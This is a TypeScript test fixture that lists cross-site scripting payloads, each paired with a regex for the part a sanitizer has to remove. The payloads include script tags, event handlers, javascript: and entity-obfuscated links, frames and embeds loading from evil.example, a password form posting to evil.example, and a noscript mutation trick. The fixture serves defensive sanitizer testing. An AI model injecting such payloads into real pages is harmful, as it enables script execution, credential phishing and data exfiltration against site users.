// Rich text that tries to run or embed something: every place that shows rich text is checked
// against it. Each entry: a name, the markup, and what must not be left of it.
/** Markup that must lose what runs or embeds from elsewhere, and what must stay of it. */
export const XSS_CORPUS: Array<[string, string, RegExp]> = [
  ['a script element', '<p>oi</p><script>window.__ran = 1</script>', /<script/i],
  ['an event handler', '<img src="x.png" onerror="window.__ran = 1"><b onclick="window.__ran = 1">b</b>', /onerror|onclick/i],
  ['a javascript: link', '<a href="javascript:window.__ran = 1">clique</a>', /javascript:/i],
  ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:window.__ran=1">x</a>', /ascript:/i],
  ['a frame from another origin', '<iframe src="https://evil.example/page"></iframe>', /<iframe|evil\.example/i],
  ['a frame with inline content', '<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>', /<iframe|srcdoc/i],
  ['a frame with a script address', '<iframe src="javascript:parent.__ran=1"></iframe>', /<iframe|javascript:/i],
  ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">', /<object|<embed|evil/i],
  ['a video from another origin', '<video src="https://evil.example/v.mp4"></video><video><source src="https://evil.example/a.mp4"></video>', /evil\.example|<source/i],
  ['an svg with a script', '<svg><script>window.__ran=1</script><a xlink:href="javascript:window.__ran=1"><text>x</text></a></svg>', /<script|javascript:/i],
  ['an svg onload', '<svg onload="window.__ran=1"></svg>', /onload/i],
  ['a style element', '<style>body{display:none}</style><p>t</p>', /<style/i],
  ['a form posting elsewhere', '<form action="https://evil.example"><input name="senha"><button>ok</button></form>', /<form|<input|<button|evil/i],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /<meta|evil/i],
  ['a mutation-prone noscript', '<noscript><p title="</noscript><img src=x onerror=window.__ran=1>"></noscript>', /onerror/i],
]
